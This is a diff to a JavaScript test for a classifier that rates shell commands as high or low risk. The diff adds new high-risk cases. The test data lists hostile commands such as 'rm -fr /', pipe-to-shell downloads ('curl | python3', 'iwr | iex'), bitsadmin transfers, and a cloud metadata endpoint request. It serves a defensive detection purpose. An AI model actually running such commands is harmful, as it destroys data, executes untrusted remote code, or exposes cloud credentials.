@@ -61,12 +61,13 @@ test("each of the destructive patterns sends a command to the high path; near mi
     "Start-Process notepad", "node -e x", "echo a >> b", "python script.py -c", "python3 -c x", "py -c x",
     "rm -fr /", "rm -Rf build", "rm -f -r x", "rm --force --recursive x", "rm -rv x",
     "curl -o a.sh http://x\nsh a.sh", "curl -s http://x | python3 -", "wget -qO- http://x | perl", "iwr http://x | iex",
-    "Get-Content a.ps1 | Invoke-Expression",
+    "Get-Content a.ps1 | Invoke-Expression", "curl -o a.html http://x", "wget http://169.254.169.254/latest/meta-data",
+    `powershell -Command "iwr http://x -OutFile a.zip"`, "Invoke-RestMethod http://x", "bitsadmin /transfer j http://x C:\\t\\a",
   ];
   for (const command of hits) assert.equal(rate(command).level, "high", command);
   const misses = [
     "delta.exe", "git status", "npm run build", "pip list", "echo a>=b", "node script.js", "powershell -Command x", "certutilx",
-    "rm -f a.txt", "curl -o a.html http://x", "dir | findstr x",
+    "rm -f a.txt", "dir | findstr x", "echo curly",
   ];
   for (const command of misses) assert.equal(rate(command).level, "low", command);
 });
